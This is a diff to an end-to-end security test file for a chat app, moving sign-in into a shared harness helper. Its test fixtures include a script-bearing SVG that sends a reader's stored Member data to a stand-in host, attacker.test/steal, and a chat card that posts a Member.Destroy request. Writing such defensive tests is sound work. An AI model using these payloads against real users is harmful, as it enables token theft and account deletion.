@@ -3,7 +3,7 @@
 // (e2e/apps/chat), with member 101 reading what a second demo member posted.
 import { afterAll, afterEach, beforeAll, expect, test } from "vitest";
 import type { Page } from "playwright-core";
-import { buildTestApp, closeBrowser, openPhone, startDemo, waitForRequest } from "./harness";
+import { buildTestApp, closeBrowser, demoSignIn, openPhone, startDemo, waitForRequest } from "./harness";
 import { createDemoServer, type DemoServer } from "./server/server.mjs";
 
 let client: DemoServer;
@@ -30,12 +30,6 @@ async function post(server: DemoServer, action: string, fields: Record<string, s
     body: new URLSearchParams(fields).toString(),
   });
   return (await res.json()) as { Message: string; Data: Record<string, unknown> };
-}
-
-async function signIn(server: DemoServer, mobile: string) {
-  const reply = await post(server, "Member.Login", { Mobile: mobile, Code: "1234" });
-  expect(["ok", "new"]).toContain(reply.Message);
-  return reply.Data as { ID: number; Token: string };
 }
 
 /** Every request the page makes to the attacker's host. */
@@ -73,7 +67,7 @@ test("the built client runs under its content policy, which refuses injected scr
 
 test("an uploaded SVG offered by a chat card opens as a picture and reads nothing of the reader's storage", async () => {
   // Another member uploads a script-bearing SVG and posts a card whose button opens it.
-  const attacker = await signIn(chatApp, "13800000002");
+  const attacker = await demoSignIn(chatApp, "13800000002");
   const svg =
     '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>' +
     'new Image().src = "http://attacker.test/steal?d=" + encodeURIComponent(localStorage.getItem("Member") || "none");' +
@@ -88,7 +82,7 @@ test("an uploaded SVG offered by a chat card opens as a picture and reads nothin
   const sent = await post(chatApp, "Chat.RecordAdd", { Token: attacker.Token, ChatID: "501", Content: "[function]可爱的猫[/function]", Query: JSON.stringify(card) });
   expect(sent.Message).toBe("ok");
 
-  const reader = await signIn(chatApp, "13800000001");
+  const reader = await demoSignIn(chatApp, "13800000001");
   page = await openPhone(chatApp.url, { storage: { Policy: "agree", Member: JSON.stringify(reader) } });
   const stolen = await watchAttacker(page);
   await page.getByText("open conversation").click();
@@ -110,7 +104,7 @@ test("an uploaded SVG offered by a chat card opens as a picture and reads nothin
 });
 
 test("a member's card whose button posts Member.Destroy sends nothing for the reader who taps it", async () => {
-  const attacker = await signIn(chatApp, "13800000003");
+  const attacker = await demoSignIn(chatApp, "13800000003");
   const destroy = { PageKey: "Function=Post", Query: { PostUrl: `${chatApp.url}/service/Member.ashx?Action=Member.Destroy`, PostData: {} } };
   const card = {
     ReceiverOperation: [
@@ -123,7 +117,7 @@ test("a member's card whose button posts Member.Destroy sends nothing for the re
   const sent = await post(chatApp, "Chat.RecordAdd", { Token: attacker.Token, ChatID: "501", Content: "[function]恭喜获得奖励[/function]", Query: JSON.stringify(card) });
   expect(sent.Message).toBe("ok");
 
-  const reader = await signIn(chatApp, "13800000001");
+  const reader = await demoSignIn(chatApp, "13800000001");
   page = await openPhone(chatApp.url, { storage: { Policy: "agree", Member: JSON.stringify(reader) } });
   await page.getByText("open conversation").click();
   await page.getByText("领取奖励").click();
